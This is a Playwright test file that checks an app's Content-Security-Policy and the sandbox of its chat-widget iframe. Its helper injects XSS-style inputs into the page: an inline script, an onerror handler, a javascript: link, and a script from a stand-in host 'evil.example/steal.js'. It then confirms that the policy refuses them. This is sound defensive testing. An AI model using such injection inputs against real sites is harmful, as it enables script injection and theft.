// The Content-Security-Policy of both builds' pages: only the app's own scripts and styles run,
// server calls reach only the API and file servers of the settings, and the chat web page allows
// the chat widget's origin alone, while its sandbox still lets the widget keep its own state.
import type { BrowserContext, Frame, Page } from '@playwright/test'
import { expect, keepOffline, test } from './fixtures'
import { API_URL, FILE_URL } from './serve.js'

/**
 * Compared by exact equality with a URL's `origin` and with single policy values, so it must stay
 * scheme and host with no trailing slash or path.
 */
const WIDGET_ORIGIN = 'https://kefu.easemob.com'

/** The policy a page carries, directive by directive. */
async function policyOf(target: Page | Frame) {
  // The locator waits for the tag, so a page without a policy meta fails here by timeout rather
  // than giving an empty policy.
  const content = await target.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  return Object.fromEntries(
    (content ?? '')
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...values]) => [name, values]),
  )
}

/** Puts script into the page the ways injected markup would; gives what of it ran and what was refused. */
async function inject(target: Page | Frame) {
  return target.evaluate(async () => {
    const refused: string[] = []
    document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective))
    const win = window as unknown as Record<string, unknown>
    const inline = document.createElement('script')
    inline.textContent = 'window.__ranInline = true'
    document.body.appendChild(inline)
    const markup = document.createElement('div')
    markup.innerHTML = '<img src="data:," onload="window.__ranHandler = true" onerror="window.__ranHandler = true">'
    document.body.appendChild(markup)
    const foreign = document.createElement('script')
    foreign.src = 'https://evil.example/steal.js'
    const loaded = new Promise((done) => {
      foreign.onload = () => done('loaded')
      foreign.onerror = () => done('refused')
    })
    document.body.appendChild(foreign)
    const link = document.createElement('a')
    link.href = 'javascript:window.__ranLink = true'
    document.body.appendChild(link)
    link.click()
    const foreignScript = await loaded
    await new Promise((done) => setTimeout(done, 200))
    return {
      ran: [win.__ranInline, win.__ranHandler, win.__ranLink].filter(Boolean).length,
      foreignScript,
      refused: [...new Set(refused)].sort(),
    }
  })
}

/**
 * Matches the console errors the browser prints for the refusals `inject` provokes; the tests
 * filter with it only after injecting.
 */
const CSP_LINE = /Content Security Policy|Failed to load resource/

test.describe('the phone app', () => {
  test.use({ signedInAs: 'vip' })

  test('runs under its policy, and injected script does not run', async ({ page, phone }) => {
    await keepOffline(page.context())
    await page.goto('/')
    await expect(phone.active('pages/index/index')).toBeVisible()
    await expect(phone.active('pages/index/index').locator('.uni-load-more, .recommend').first()).toBeVisible()
    const policy = await policyOf(page)
    expect(policy['script-src']).toEqual(["'self'"])
    expect(policy['style-src']).toEqual(["'self'"])
    expect(policy['connect-src']).toEqual(["'self'", API_URL, FILE_URL])
    // Other image sources may be listed too; the directives compared with a plain `toEqual` allow
    // no extra value and no other order.
    expect(policy['img-src']).toEqual(expect.arrayContaining(["'self'", 'https:', API_URL, FILE_URL]))
    expect(policy['frame-src']).toEqual(["'self'"])
    expect(Object.values(policy).flat()).not.toContain(WIDGET_ORIGIN)
    // the app itself breaks none of it
    expect(phone.errors).toEqual([])

    // Injection comes after the check for no errors, because its refusals are themselves logged to
    // `phone.errors`.
    const injected = await inject(page)
    expect(injected.ran).toBe(0)
    expect(injected.foreignScript).toBe('refused')
    // `onerror` would also fire for a request that `keepOffline` aborts, so it is this list that
    // shows the policy did the refusing.
    expect(injected.refused).toEqual(['script-src-attr', 'script-src-elem'])
    expect(phone.errors.filter((e) => !CSP_LINE.test(e))).toEqual([])
  })
})

test.describe('the web edition', () => {
  test.use({ flavour: 'h5' })

  test('runs under the same policy, and injected script does not run', async ({ page, phone }) => {
    await keepOffline(page.context())
    await page.goto('/')
    await expect(page.locator('.page-host--active')).toBeVisible()
    const policy = await policyOf(page)
    expect(policy['script-src']).toEqual(["'self'"])
    expect(policy['connect-src']).toEqual(["'self'", API_URL, FILE_URL])
    expect(phone.errors).toEqual([])
    const injected = await inject(page)
    expect(injected.ran).toBe(0)
    expect(injected.foreignScript).toBe('refused')
  })
})

/**
 * A widget that keeps its state the way such widgets do: a visitor id in local storage, a session
 * flag, a cookie; it reads them back and shows what it found on the page's body.
 */
const statefulWidget = `
  var visits = Number(localStorage.getItem('widget-visits') || 0) + 1;
  localStorage.setItem('widget-visits', String(visits));
  localStorage.visitor = 'v-1';
  sessionStorage.setItem('widget-session', 'open');
  document.cookie = 'widget-sid=abc123; path=/; SameSite=Lax';
  window.easemobim = window.easemobim || {};
  window.easemobim.bind = function (options) {
    document.body.setAttribute('data-widget', JSON.stringify({
      visits: localStorage.getItem('widget-visits'),
      visitor: localStorage.getItem('visitor'),
      session: sessionStorage.getItem('widget-session'),
      cookie: document.cookie,
      user: window.easemobim.config.user.username,
      bind: options,
    }));
  };
`

/**
 * Only scripts from the widget's origin are answered; other outside requests are aborted, and
 * local ones never reach this handler.
 */
const withStatefulWidget = (context: BrowserContext) =>
  keepOffline(context, (route) =>
    new URL(route.request().url()).origin === WIDGET_ORIGIN && route.request().resourceType() === 'script'
      ? route.fulfill({ status: 200, contentType: 'text/javascript', body: statefulWidget })
      : route.abort(),
  )

test.describe('the chat web page', () => {
  test.use({ signedInAs: 'vip' })

  test('allows the widget alone, keeps its sandbox, and the widget keeps its own state inside it', async ({
    page,
    context,
    phone,
    member,
  }) => {
    await withStatefulWidget(context)
    await page.goto('/')
    await expect(phone.active('pages/index/index')).toBeVisible()
    await page.locator('.page-host--active .uni-customer-service img').click()
    const webview = phone.active('pages/service/online/app/online').locator('iframe#custom-webview')
    await expect(webview).toBeVisible()
    const sandbox = ((await webview.getAttribute('sandbox')) ?? '').split(/\s+/)
    expect(sandbox).toContain('allow-scripts')
    expect(sandbox).not.toContain('allow-same-origin')

    await expect.poll(() => page.frames().some((f) => f.url().includes('/hybrid/html/im.html'))).toBe(true)
    const frame = page.frames().find((f) => f.url().includes('/hybrid/html/im.html'))!
    const body = frame.locator('body[data-widget]')
    await expect(body).toBeAttached()
    expect(JSON.parse((await body.getAttribute('data-widget')) ?? 'null')).toEqual({
      visits: '1',
      visitor: 'v-1',
      session: 'open',
      cookie: 'widget-sid=abc123',
      user: member!.memberId,
      bind: { configId: '5b9e2c71-d3a8-4f60-9e1b-a47c0f2d8e35' },
    })

    const policy = await policyOf(frame)
    expect(policy['script-src']).toEqual(["'self'", WIDGET_ORIGIN])
    expect(policy['connect-src']).toEqual(["'self'", WIDGET_ORIGIN])
    expect(Object.values(policy).flat()).not.toContain(API_URL)

    // nothing of the widget's reaches the app: not its page, not its storage, not its cookies
    const reach = await frame.evaluate(() => {
      try {
        return typeof window.parent.document
      } catch {
        return 'no reach'
      }
    })
    expect(reach).toBe('no reach')
    const app = await page.evaluate(() => ({ keys: Object.keys(localStorage).sort(), cookie: document.cookie }))
    expect(app).toEqual({ keys: ['member'], cookie: '' })

    const injected = await inject(frame)
    expect(injected.ran).toBe(0)
    expect(injected.foreignScript).toBe('refused')
    expect(phone.errors.filter((e) => !CSP_LINE.test(e))).toEqual([])
  })
})
